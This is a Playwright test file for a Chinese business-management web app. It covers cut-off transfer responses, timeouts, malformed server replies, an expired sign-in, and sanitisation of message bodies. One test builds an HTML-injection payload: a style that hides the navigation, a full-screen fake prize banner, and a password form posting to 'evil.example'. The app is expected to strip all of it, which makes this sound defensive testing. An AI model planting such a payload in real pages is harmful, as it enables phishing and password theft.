import { test, expect, type Page } from '@playwright/test';
import { FRESH_PASSWORD, freshCompany, shown } from './support';

// each test in a company of its own: the transfers move money, and the goods and messages read here
// are ones other specs change in the demo company

const UNKNOWN = '网络异常，无法确认操作是否成功，请核对后再操作';

const dialog = (page: Page, text: string) => page.locator('.van-dialog', { hasText: text });
const toast = (page: Page, text: string) => page.locator('.van-toast', { hasText: text });

async function openTransfer(page: Page) {
  await page.locator('.van-tabbar-item', { hasText: '基础' }).click();
  await shown(page).getByText('账户管理').click();
  await shown(page).locator('[data-key=KEY160]').click();
  await expect(shown(page).locator('.van-nav-bar__title')).toHaveText('账户互转');
  await expect(shown(page).locator('[data-from]')).toContainText('现金');
  await expect(shown(page).locator('[data-from-balance]')).toContainText('5,000.00');
  await shown(page).locator('[data-to]').click();
  await page.locator('.van-popover__action', { hasText: '银行卡' }).click();
  await shown(page).getByPlaceholder('请输入转账金额').fill('100');
}

const balances = async (page: Page) => {
  const rows = (await (await page.request.post('/business/KEY006')).json()) as { accountId: number; balance: number }[];
  return Object.fromEntries(rows.map((r) => [r.accountId, Number(r.balance)]));
};

test('a transfer whose answer is cut is booked once and said to be of unknown outcome', async ({ page }) => {
  await freshCompany(page);
  const before = await balances(page);
  await openTransfer(page);
  let sent = 0;
  // the server books it; the answer breaks off on its way back
  await page.route('**/business/KEY005', async (route) => {
    sent++;
    await route.fetch();
    await route.fulfill({ status: 200, contentType: 'application/json', body: '{"statusCode":1,"cont' });
  });
  const confirm = shown(page).getByRole('button', { name: '确认转账' });
  await confirm.click();
  await dialog(page, '是否确认此次转账?').getByRole('button', { name: '确认' }).click();
  await expect(dialog(page, UNKNOWN)).toBeVisible();
  await dialog(page, UNKNOWN).getByRole('button', { name: '确定' }).click();
  await expect(dialog(page, UNKNOWN)).toBeHidden();

  // the balances are read again and the amount must be typed anew: the same tap cannot send it twice
  await expect(shown(page).locator('[data-from-balance]')).toContainText('4,900.00');
  await expect(shown(page).getByPlaceholder('请输入转账金额')).toHaveValue('');
  await expect(confirm).toBeDisabled();
  await confirm.click({ force: true });
  // a while on, the forced tap has still sent nothing
  await page.waitForTimeout(500);
  expect(sent).toBe(1);
  const after = await balances(page);
  const moved = Object.keys(before).map((id) => Math.round((after[id] - before[id]) * 100) / 100);
  expect(moved.filter((d) => d !== 0).sort((a, b) => a - b)).toEqual([-100, 100]);
});

test('a save that hangs ends at the time limit as a lost answer does', async ({ page }) => {
  await page.addInitScript(() => localStorage.setItem('appSettingsOverride', JSON.stringify({ requestTimeoutMs: 2000 })));
  await freshCompany(page);
  await openTransfer(page);
  // never answered
  await page.route('**/business/KEY005', () => undefined);
  const started = Date.now();
  await shown(page).getByRole('button', { name: '确认转账' }).click();
  await dialog(page, '是否确认此次转账?').getByRole('button', { name: '确认' }).click();
  await expect(dialog(page, UNKNOWN)).toBeVisible({ timeout: 6000 });
  expect(Date.now() - started).toBeGreaterThanOrEqual(1900);
  await expect(toast(page, '当前网络不可用！(0)')).toBeVisible();
  await dialog(page, UNKNOWN).getByRole('button', { name: '确定' }).click();
  await expect(page.locator('.van-toast--loading')).toBeHidden();
  await expect(shown(page).getByPlaceholder('请输入转账金额')).toHaveValue('');
});

test('a malformed list answer keeps the rows on show and says the server failed', async ({ page }) => {
  await freshCompany(page);
  await page.locator('.van-tabbar-item', { hasText: '基础' }).click();
  await shown(page).getByText('商品管理').click();
  const rows = shown(page).locator('[data-goods-row]');
  await expect(rows.first()).toBeVisible();
  const count = await rows.count();
  const first = (await rows.first().innerText()).split('\n')[0];
  await page.route('**/business/KEY062', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<html><body>系统维护中</body></html>' }));
  await shown(page).getByRole('tab', { name: '价格' }).click();
  await expect(toast(page, '服务器获取数据出现异常！')).toBeVisible();
  // a while on, the rows have not been emptied
  await page.waitForTimeout(300);
  await expect(rows).toHaveCount(count);
  await expect(rows.first()).toContainText(first);
  await expect(shown(page).getByText('暂无相关商品信息')).toHaveCount(0);
});

test('a message body with a style and a fixed overlay leaves the bars visible and usable', async ({ page }) => {
  await freshCompany(page);
  const payload =
    '<style>.van-nav-bar,.van-tabbar{display:none!important}</style>' +
    '<div style="position:fixed;inset:0;z-index:99999;background:#c00">恭喜中奖，点此领取</div>' +
    '<div class="van-overlay" style="display:block">遮罩</div>' +
    '<form action="https://evil.example/"><input name="password" placeholder="请输入密码"></form>' +
    '<p>正文<b>仍在</b></p>';
  await page.route('**/business/KEY365', async (route) => {
    const answer = await (await route.fetch()).json();
    for (const row of answer.rows ?? answer.object?.rows ?? []) if (row.msgUrl === 'modal') row.content = payload;
    await route.fulfill({ json: answer });
  });
  await page.evaluate(() => (location.hash = '#/event/KEY191'));
  await page.locator('[data-msg-type]', { hasText: '系统消息' }).click();
  await page.locator('[data-msg-row]', { hasText: '欢迎使用' }).click();
  const modal = page.locator('.van-popup', { hasText: '查看消息' });
  await expect(modal.locator('.kv-msg-content b')).toHaveText('仍在');
  await expect(modal.getByText('恭喜中奖，点此领取')).toBeVisible();
  await expect(page.locator('.kv-msg-content style, .kv-msg-content form, .kv-msg-content input, .kv-msg-content [style], .kv-msg-content [class]')).toHaveCount(0);
  await expect(modal.locator('.van-nav-bar')).toBeVisible();
  // a covered button would refuse the click
  await modal.getByText('关闭').click();
  await expect(modal).toBeHidden();
  await expect(shown(page).locator('.van-nav-bar')).toBeVisible();
  await shown(page).locator('.van-nav-bar__left').click();
  await expect(page).toHaveURL(/#\/event\/KEY191$/);
  await shown(page).locator('.van-nav-bar__left').click();
  await expect(page).toHaveURL(/#\/event\/main/);
  await expect(page.locator('.van-tabbar')).toBeVisible();
  await page.locator('.van-tabbar-item', { hasText: '基础' }).click();
  await expect(shown(page).getByText('商品管理')).toBeVisible();
});

test('a goods editor whose save meets an expired sign-in comes back with what was typed', async ({ page }) => {
  const { comName, cellphone } = await freshCompany(page);
  await page.locator('.van-tabbar-item', { hasText: '基础' }).click();
  await shown(page).getByText('商品管理').click();
  await shown(page).locator('[data-goods-row]', { hasText: '羽绒背心' }).click();
  await expect(shown(page).locator('.van-nav-bar__title')).toHaveText('商品信息');
  const retail = shown(page).locator('.van-field', { hasText: '零售价' }).locator('input');
  await expect(retail).toHaveValue(/^\d+(\.\d+)?$/);
  await retail.fill('777.5');
  const remark = shown(page).locator('.van-field', { hasText: '名称' }).locator('input');
  const name = (await remark.inputValue()) + '（改）';
  await remark.fill(name);

  let saves = 0;
  await page.route('**/business/KEY085', (route) => {
    saves++;
    return route.fulfill({ status: 403, json: { statusCode: 1403, content: '登录已过期，请重新登录' } });
  });
  await shown(page).getByRole('button', { name: '保存' }).click();
  await dialog(page, '登录已过期，请重新登录').getByRole('button', { name: '确定' }).click();
  await expect(page.getByRole('button', { name: '登录' })).toBeVisible();
  await page.getByPlaceholder('公司名称').fill(comName);
  await page.getByPlaceholder('手机号/帐号').fill(cellphone);
  await page.getByPlaceholder('密码').fill(FRESH_PASSWORD);
  await page.getByRole('button', { name: '登录' }).click();

  await expect(shown(page).locator('.van-nav-bar__title')).toHaveText('商品信息');
  await expect(retail).toHaveValue('777.5');
  await expect(remark).toHaveValue(name);
  // a while on, the refused save has not been sent again
  await page.waitForTimeout(500);
  expect(saves).toBe(1);
});
